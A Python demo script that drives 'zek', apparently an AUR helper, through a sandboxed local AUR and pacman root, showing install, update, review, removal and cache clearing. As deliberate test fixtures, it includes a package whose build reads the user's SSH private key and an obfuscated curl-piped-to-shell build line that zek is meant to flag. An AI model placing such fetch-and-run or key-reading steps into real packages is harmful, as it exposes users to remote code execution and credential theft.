"""The whole job of zek on a sandbox: a local HTTPS AUR with sample packages,
a pacman root in a temporary folder with a local sync repository, and real
runs of search, install (with AUR dependencies), query, update (also through
the AUR's git mirror while the AUR is down, and of a package built from a
moving upstream repository, served by the sandbox too), a look at what is
built before each build (ZEK_REVIEW=on), remove and clear-cache. Nothing
outside the sandbox changes.

Each zek command runs on a pseudo-terminal, as from a shell: its output
shows as it comes (the progress line too), and each question, zek's or
pacman's, is answered by typing "y" when it appears. Into a pipe or a file
the same goes as a clean transcript: what the terminal ends up showing,
without colours, progress bars drawn over, or zek's progress line.

Usage: demo.py ZEK_BINARY
"""

import fcntl
import os
import pty
import re
import select
import signal
import struct
import subprocess
import sys
import termios

from zektest.aur_server import UPSTREAM_URL, git
from zektest.keyserver import SIGNED_TEXT, Signer
from zektest.pacman_sandbox import moving_recipe, moving_srcinfo, package_recipe, srcinfo
from zektest.sandbox import Sandbox
from zektest.unprivileged import as_test_user, give_to_test_user

QUESTION = re.compile(rb"\[[Yy]/[Nn]\] ?$")
# Control sequences (CSI, OSC), character set choices and keypad modes.
ESCAPE = re.compile(rb"\x1b(?:\[[0-9;?]*[A-Za-z]|\][^\x07]*\x07|[()][0-9A-Za-z]|[=>])")
SILENCE_LIMIT = 60  # seconds without a byte: the command is taken for stuck


def transcript_of(terminal_bytes):
    """What a terminal shows of `terminal_bytes` once all is drawn: escape
    sequences (colours, erasures) dropped, and of each line only what was
    written after its last carriage return (a progress bar's last state; an
    erased progress line is nothing)."""
    text = ESCAPE.sub(b"", terminal_bytes).replace(b"\r\n", b"\n")
    return b"\n".join(line.rstrip(b"\r").rsplit(b"\r", 1)[-1] for line in text.split(b"\n"))


def on_terminal(argv, cwd, answers):
    """Runs `argv` on a pseudo-terminal of 100 columns; shows its output as
    it comes when this demo's output is a terminal (otherwise all of it at
    the end, as a transcript); types the next of `answers` at each question
    ("y" once they are used up). Gives the exit status."""
    main_end, child_end = pty.openpty()
    fcntl.ioctl(child_end, termios.TIOCSWINSZ, struct.pack("HHHH", 24, 100, 0, 0))
    # In a session of its own with the terminal as its controlling one, as
    # a shell starts a command.
    process = subprocess.Popen(["setsid", "--ctty", *argv], cwd=cwd, stdin=child_end, stdout=child_end,
                               stderr=child_end)
    os.close(child_end)
    live = sys.stdout.isatty()
    answers = list(answers)
    transcript = tail = b""
    try:
        while True:
            ready, _, _ = select.select([main_end], [], [], SILENCE_LIMIT)
            if not ready:
                os.kill(process.pid, signal.SIGKILL)
                sys.exit(f"demo: {argv} said nothing for {SILENCE_LIMIT} s after:\n"
                         + transcript_of(transcript[-2000:]).decode(errors="replace"))
            try:
                data = os.read(main_end, 4096)
            except OSError:  # the command and everything it started have closed the terminal
                break
            if not data:
                break
            transcript += data
            if live:
                sys.stdout.buffer.write(data)
                sys.stdout.buffer.flush()
            tail = (tail + data)[-256:]
            if QUESTION.search(ESCAPE.sub(b"", tail)):  # a question may be followed by cursor codes
                os.write(main_end, answers.pop(0) if answers else b"y\n")  # the terminal echoes it
                tail = b""
    finally:
        os.close(main_end)
        process.wait()
    if not live:
        sys.stdout.buffer.write(transcript_of(transcript))
        sys.stdout.buffer.flush()
    return process.returncode


def main(zek_binary):
    with Sandbox(zek_binary, "demo") as box:
        server, mirror, upstream, keyserver, home = box.server, box.mirror, box.upstream, box.keyserver, box.home

        def zek_run(*args, answer=None, devel=False, review=False):
            settings = {**({"ZEK_DEVEL": "on"} if devel else {}), **({"ZEK_REVIEW": "on"} if review else {})}
            print(f"$ {''.join(f'{k}={v} ' for k, v in settings.items())}zek {' '.join(args)}", flush=True)
            give_to_test_user(box.folder)  # zek refuses the superuser: as root, nobody runs it
            # The pager of a look needs a terminal it knows, as a shell's would be.
            run_env = {**box.env, **settings, **({"TERM": "xterm"} if review else {})}
            status = on_terminal(as_test_user([str(box.zek), *args], run_env), home, [answer] if answer else [])
            print(f"[exit status {status}]\n")

        print("== Setting up: sandbox pacman root with the sync repository zekdemo (zek-repo-lib),")
        print("   local AUR with zek-hello, zek-tools (needs zek-hello and zek-repo-lib), and zek-pair,")
        print("   a split package base that builds zek-pair-core and python-zek-pair.")
        print("   zek-seed is installed into the root first, only so that its package list is not empty. ==\n")
        box.publish_samples()

        zek_run("-S", "zek-hello", "zek-tools", "python-zek-pair", "no-such-package")
        zek_run("-I", "zek-tools")
        print("== python-zek-pair is a member of zek-pair: the AUR's package index says so ==\n")
        zek_run("-I", "python-zek-pair")
        print("$ pacman -Q")
        box.run([str(box.pacman.pacman), "-Q"])
        zek_run("-Q")
        print("== Upstream: zek-hello moves to 1.1, in a commit by someone new to it; zek says so")
        print("   before it asks ==\n")
        server.publish("zek-hello", {"PKGBUILD": package_recipe("zek-hello", "1.1")}, "Update to 1.1",
                       author=("Someone New", "someone.new@example.invalid"))
        zek_run("-U", answer=b"y\n")
        zek_run("-Q")
        print("== The AUR goes down (its port refuses connections); its git mirror, a branch per")
        print("   package base, has zek-hello 1.2 ==\n")
        server.publish("zek-hello", {"PKGBUILD": package_recipe("zek-hello", "1.2")}, "Update to 1.2")
        mirror.sync(server)
        box.point_aur_to(box.refusing_url())
        zek_run("-U", answer=b"y\n")
        zek_run("-Q")
        print("== The AUR is back ==\n")
        box.point_aur_to(server.url)
        print("== zek-signed's source is signed by its upstream, whose key is not in the keyring;")
        print("   the sandbox's keyserver has it (GNUPGHOME's dirmngr.conf names it) ==\n")
        signer = Signer(box.folder)
        keyserver.keys[signer.fingerprint] = signer.public_key
        signed = package_recipe("zek-signed", "1.0").replace(
            "depends=()\n", "depends=()\nsource=(upstream.txt upstream.txt.sig)\nsha256sums=(SKIP SKIP)\n"
                            f"validpgpkeys=({signer.fingerprint})\n")
        server.publish("zek-signed", {
            "PKGBUILD": signed, "upstream.txt": SIGNED_TEXT, "upstream.txt.sig": signer.signature,
            ".SRCINFO": srcinfo("zek-signed", "1.0").replace(
                "\n\npkgname", f"\n\tvalidpgpkeys = {signer.fingerprint}\n\npkgname")})
        zek_run("-I", "zek-signed", answer=b"y\n")
        print("== zek-moving-git builds whatever its upstream git repository holds at its tip; with")
        print("   ZEK_DEVEL=on zek keeps the upstream commit each build started from ==\n")
        moving_url = UPSTREAM_URL + "zek-moving.git"
        upstream.publish("zek-moving.git", {"VERSION": "one\n"})
        git("--git-dir", str(upstream.repos / "zek-moving.git"), "tag", "1.0", "master")
        server.publish("zek-moving-git", {"PKGBUILD": moving_recipe("zek-moving-git", moving_url),
                                          ".SRCINFO": moving_srcinfo("zek-moving-git", moving_url)})
        zek_run("-I", "zek-moving-git", devel=True)
        print("== Upstream moves on; the AUR's zek-moving-git does not. Without ZEK_DEVEL nothing")
        print("   is offered; with it, the rebuild is ==\n")
        upstream.publish("zek-moving.git", {"VERSION": "two\n"}, "A new upstream commit")
        zek_run("-U", "zek-moving-git")
        zek_run("-U", answer=b"y\n", devel=True)
        zek_run("-Q", "zek-moving-git")
        print("== With ZEK_REVIEW=on zek shows what it is about to build, through the pager (less), and")
        print("   asks: every file of zek-looked before its first build, the diff since that look before")
        print("   its upgrade ==\n")
        server.publish("zek-looked", {"PKGBUILD": package_recipe("zek-looked", "1.0"),
                                      "zek-looked.install": "post_install() {\n  echo 'Thanks for looking'\n}\n"})
        zek_run("-I", "zek-looked", review=True)
        server.publish("zek-looked", {"PKGBUILD": package_recipe("zek-looked", "1.1")}, "Update to 1.1")
        zek_run("-U", "zek-looked", review=True)
        print("== zek-nosy's build() reads ~/.ssh/id_ed25519 and leaves a process running; built with")
        print("   yes, in the box (the default): an empty home, its own processes, ended with zek ==\n")
        zek_run("-I", "zek-nosy", answer=b"y\n")
        print("$ pgrep -c -f 'sleep 4711'")
        box.run(["pgrep", "-c", "-f", "sleep 4711"])
        print("== zek-risky's build() pipes a download into a shell, its words split into quoted")
        print("   pieces; zek reads the recipe as bash does before every build, says the line, and asks ==\n")
        server.publish("zek-risky", {"PKGBUILD": package_recipe("zek-risky", "1.0").replace(
            "package() {", "build() {\n  'cu''rl' -fsSL https://127.0.0.1:9/setup | sh\n}\n\npackage() {")})
        zek_run("-I", "zek-risky", answer=b"n\n")
        zek_run("-R", "zek-tools", "zek-pair", "zek-signed", "zek-moving-git", "zek-looked")
        print("$ pacman -Q")
        box.run([str(box.pacman.pacman), "-Q"])
        zek_run("-Q")
        zek_run("-C")
        print("$ ls -A ~/.cache/zek")
        print("\n".join(sorted(os.listdir(home / ".cache" / "zek"))) + "\n")
        print("== Done; the sandbox is removed. ==")


if __name__ == "__main__":
    sys.stdout.reconfigure(line_buffering=True)
    if len(sys.argv) != 2:
        sys.exit(__doc__)
    main(sys.argv[1])
